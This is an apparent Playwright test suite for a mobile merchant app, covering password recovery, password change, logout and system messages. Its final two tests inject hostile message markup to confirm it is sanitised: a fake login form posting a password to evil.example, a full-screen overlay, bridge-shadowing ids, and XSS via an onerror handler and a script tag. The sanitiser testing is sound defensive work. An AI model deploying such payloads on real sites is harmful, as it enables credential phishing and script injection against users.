import type { Page } from '@playwright/test'
import { DEMO_LOGIN, expect, saveScreenshot, signIn, test } from './fixtures'

const field = (page: Page, placeholder: string) => page.getByPlaceholder(placeholder, { exact: true })
const button = (page: Page, name: string) => page.getByRole('button', { name, exact: true })
const toast = (page: Page, text: string) => page.locator('.van-toast').getByText(text, { exact: true })

test.describe('password recovery', () => {
  test('from the sign-in screen: code, countdown, reset, then the sign-in screen holds the new login', async ({ page, mock, host }) => {
    await host.install({ bridge: 'load' })
    await page.goto('/#/login')
    await field(page, '请输入登录手机号').fill(DEMO_LOGIN.username)
    await page.getByText('忘记密码?', { exact: true }).tap()
    await expect(page).toHaveURL(/#\/forgetpassword\?/)
    await expect(field(page, '请输入手机号')).toHaveValue(DEMO_LOGIN.username)
    await expect(field(page, '员工需输入商家编码')).toBeEditable()

    await button(page, '获取验证码').tap()
    await expect(toast(page, '短信已发送')).toBeVisible()
    await expect(button(page, '29s')).toBeVisible()
    expect((await mock.lastRequest('CAPTCHA_SYSTEM')).body).toEqual({ smsType: 'forgetPw', mobile: DEMO_LOGIN.username })

    // the row's label lines up with the code it names, though the send button makes the row taller
    const middleOfText = (selector: string) =>
      page.locator('.van-field').filter({ hasText: '验证码' }).locator(selector).evaluate((element) => {
        // the text itself, not its box, which the row may stretch
        const range = document.createRange()
        range.selectNodeContents(element)
        const box = element instanceof HTMLInputElement ? element.getBoundingClientRect() : range.getBoundingClientRect()
        return box.top + box.height / 2
      })
    expect(Math.abs((await middleOfText('.van-field__label')) - (await middleOfText('input')))).toBeLessThan(3)

    await field(page, '员工需输入商家编码').fill(DEMO_LOGIN.code)
    await field(page, '短信验证码').fill('1234')
    await field(page, '请输入新密码').fill('fresh-pass')
    await saveScreenshot(page, 'forgetpassword')
    await button(page, '确定').tap()
    await expect(toast(page, '设置成功')).toBeVisible()
    await expect(page).toHaveURL(/#\/login$/)
    expect((await mock.lastRequest('PASSWORD_FORGET')).body).toEqual({
      code: DEMO_LOGIN.code,
      username: DEMO_LOGIN.username,
      captcha: '1234',
      password: 'fresh-pass',
    })
    await expect(field(page, '员工需输入商家编码')).toHaveValue(DEMO_LOGIN.code)
    await expect(field(page, '请输入登录手机号')).toHaveValue(DEMO_LOGIN.username)
    await expect(field(page, '请输入密码')).toHaveValue('fresh-pass')
    expect(Object.values(host.credentials())).toEqual(['fresh-pass'])
  })

  test('a refused reset shows the server\'s text and keeps the form', async ({ page }) => {
    await page.goto('/#/forgetpassword?src=login&tel=13800138000')
    await field(page, '短信验证码').fill('9999')
    await field(page, '请输入新密码').fill('fresh-pass')
    await button(page, '确定').tap()
    await expect(toast(page, '验证码错误')).toBeVisible()
    await expect(page).toHaveURL(/#\/forgetpassword/)
    await expect(field(page, '请输入新密码')).toHaveValue('fresh-pass')
  })

  test('refuses a 10-digit phone without sending', async ({ page, mock }) => {
    await page.goto('/#/forgetpassword')
    await field(page, '请输入手机号').fill('1380013800')
    await button(page, '获取验证码').tap()
    await expect(toast(page, '请输入正确的手机号')).toBeVisible()
    expect(await mock.requests('CAPTCHA_SYSTEM')).toEqual([])
  })
})

test.describe('account', () => {
  test.beforeEach(async ({ page }) => {
    await signIn(page)
  })

  test('the user centre shows the account; outside the host the update check is refused', async ({ page }) => {
    await page.goto('/#/user-index')
    await expect(page.getByText('王店长', { exact: true })).toBeVisible()
    await expect(page.getByText('138 0013 8000', { exact: true })).toBeVisible()
    await expect(page.getByText('3.2.3.0', { exact: true })).toBeVisible()
    await expect(page.locator('.van-cell').filter({ hasText: '电脑端地址' })).toContainText('https://console.example.com')
    await saveScreenshot(page, 'user-index')
    await page.getByText('检查更新', { exact: true }).tap()
    await expect(toast(page, '当前环境不允许！')).toBeVisible()
    await page.getByText('切换店铺', { exact: true }).tap()
    await expect(page.locator('.van-dialog').getByText('亲爱的，该功能暂未对您开放，感谢您的支持与理解')).toBeVisible()
    await button(page, '确定').tap()
    await expect(page).toHaveURL(/#\/user-index$/)
  })

  test('in the Android host the update check and cache clearing go to the host', async ({ page, host }) => {
    await host.install({ android: true, version: '4.0.1' })
    await page.goto('/#/user-index')
    await expect(page.getByText('4.0.1', { exact: true })).toBeVisible()
    await page.getByText('检查更新', { exact: true }).tap()
    await page.getByText('清除缓存', { exact: true }).tap()
    await expect.poll(async () => (await host.calls()).map((call) => call.name)).toEqual(expect.arrayContaining(['checkUpgrade', 'clearCache']))
  })

  test('changes the password from the account screen and goes back', async ({ page, mock }) => {
    await page.goto('/#/user-index')
    await page.getByText('编辑', { exact: true }).tap()
    await expect(page).toHaveURL(/#\/information$/)
    await expect(page.getByText('001', { exact: true })).toBeVisible()
    await page.getByText('更改密码', { exact: true }).tap()
    await expect(page.getByPlaceholder('请输入', { exact: true })).toHaveCount(3)
    const [oldOne, newOne, again] = await page.getByPlaceholder('请输入', { exact: true }).all()
    await oldOne.fill(DEMO_LOGIN.password)
    await newOne.fill('fresh-pass')
    await again.fill('fresh-pass2')
    await button(page, '确定').tap()
    await expect(toast(page, '两次输入不一致')).toBeVisible()
    await again.fill('fresh-pass')
    await button(page, '确定').tap()
    await expect(toast(page, '密码更改成功')).toBeVisible()
    await expect(page).toHaveURL(/#\/information$/)
    expect((await mock.lastRequest('PASSWORD_RESET')).body).toEqual({ password: DEMO_LOGIN.password, passwordNew: 'fresh-pass' })
  })

  test('a refused password change shows the server\'s text', async ({ page, mock }) => {
    await mock.script('PASSWORD_RESET', { body: { status: 0, stateMessage: '原密码错误' } })
    await page.goto('/#/change-password')
    await expect(page.getByPlaceholder('请输入', { exact: true })).toHaveCount(3)
    for (const input of await page.getByPlaceholder('请输入', { exact: true }).all()) await input.fill('wrong-pass')
    await button(page, '确定').tap()
    await expect(toast(page, '原密码错误')).toBeVisible()
    await expect(page).toHaveURL(/#\/change-password$/)
  })

  test('logout ends the login on the device even when the server refuses it', async ({ page, mock }) => {
    await mock.script('LOGOUT', { body: { status: 0, stateMessage: '退出失败' } })
    await page.goto('/#/user-index')
    await page.getByText('王店长', { exact: true }).tap()
    await button(page, '退出当前账号').tap()
    await expect(page).toHaveURL(/#\/login$/)
    expect(await page.evaluate(() => [localStorage.getItem('token'), localStorage.getItem('storeid')])).toEqual([null, null])
  })
})

test.describe('system messages', () => {
  test.beforeEach(async ({ page }) => {
    await signIn(page)
  })

  test('lists the messages as plain text, opens one rendered and marks it read', async ({ page, mock }) => {
    await page.goto('/#/message')
    const row = page.locator('.messages__row').filter({ hasText: '系统升级通知' })
    await expect(row).toContainText('为提升使用体验，系统将于本周三 23:00-24:00进行升级')
    await expect(row.locator('b')).toHaveCount(0)
    await expect(row).not.toHaveClass(/messages__row--read/)
    await saveScreenshot(page, 'message')

    await row.tap()
    await expect(page).toHaveURL(/#\/MessageDetail$/)
    await expect(page.locator('.message__content b')).toHaveText('本周三 23:00-24:00')
    await expect(page.getByText('2024-05-20', { exact: true })).toBeVisible()
    await expect.poll(async () => (await mock.requests('READ_MSG')).map((request) => request.body)).toEqual([{ id: 'm1' }])

    await page.getByRole('button', { name: '返回' }).tap()
    await expect(page.locator('.messages__row').filter({ hasText: '系统升级通知' })).toHaveClass(/messages__row--read/)
  })

  test('a message with wide markup scrolls inside its box, never the screen sideways', async ({ page, mock }) => {
    const wide =
      '<table style="width:900px"><tr><td>宽表格</td></tr></table><pre>一行很长的预格式文本一行很长的预格式文本一行很长的预格式文本</pre>' +
      '<p>https://example.com/a/very/long/address/without/any/blank/in/it/at/all/0123456789</p>'
    await mock.script('MSG_LIST', {
      body: { status: 1, page: { list: [{ id: 'w1', isRead: '0', createDate: '2024-05-01 08:00:00', sysMessage: { title: '宽内容', content: wide } }], totalPage: 1, count: 1 } },
    })
    await page.goto('/#/message')
    await page.getByText('宽内容', { exact: true }).tap()
    await expect(page.locator('.message__content td')).toHaveText('宽表格')
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(375)
  })

  test('message markup stays content: no overlay, no form, no name that shadows the host', async ({ page, mock }) => {
    const picture = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=='
    const hostile =
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>' +
      '<div class="van-overlay">遮罩</div>' +
      '<style>.van-nav-bar { display: none }</style>' +
      '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>' +
      `<img id="WebViewJavascriptBridge" name="AndroidHost" src="${picture}" alt="配图">` +
      '<a href="#/login">重新登录</a>'
    await mock.script('MSG_LIST', {
      body: {
        status: 1,
        page: { list: [{ id: 'h1', isRead: '0', createDate: '2024-05-01 08:00:00', sysMessage: { title: '账户通知', content: hostile } }], totalPage: 1, count: 1 },
      },
    })
    await page.goto('/#/message')
    await page.getByText('账户通知', { exact: true }).tap()
    await expect(page).toHaveURL(/#\/MessageDetail$/)
    const content = page.locator('.message__content')
    await expect(content.getByAltText('配图')).toBeVisible()
    await expect(content).toContainText('请重新登录')
    await expect(page.locator('form, input[type="password"], .message__content button')).toHaveCount(0)
    await expect(content.locator('[style], [class], [id], [name], style')).toHaveCount(0)
    expect(await page.evaluate(() => [typeof (window as unknown as Record<string, unknown>).WebViewJavascriptBridge, typeof (window as unknown as Record<string, unknown>).AndroidHost]))
      .toEqual(['undefined', 'undefined'])
    await expect(content.getByText('重新登录', { exact: true })).not.toHaveAttribute('href')

    // the header is neither covered nor hidden: its back arrow still takes the user back
    await expect(page.getByText('消息', { exact: true })).toBeVisible()
    await page.getByRole('button', { name: '返回' }).tap()
    await expect(page).toHaveURL(/#\/message$/)
  })

  test('message markup never runs', async ({ page, mock, expectFailedRequests }) => {
    // the picture of the markup points nowhere, so that its error handler would fire
    expectFailedRequests()
    const hostile = '<p>安全<b>提示</b></p><img src="x" onerror="window.__ran = 1"><script>window.__ran = 2</script>'
    await mock.script('MSG_LIST', {
      body: {
        status: 1,
        page: { list: [{ id: 'x1', isRead: '0', createDate: '2024-05-01 08:00:00', sysMessage: { title: '安全提示', content: hostile } }], totalPage: 1, count: 1 },
      },
    })
    await page.goto('/#/message')
    await page.getByText('安全提示', { exact: true }).tap()
    await expect(page.locator('.message__content b')).toHaveText('提示')
    expect(await page.locator('.message__content').innerHTML()).not.toMatch(/onerror|<script/)
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
  })
})
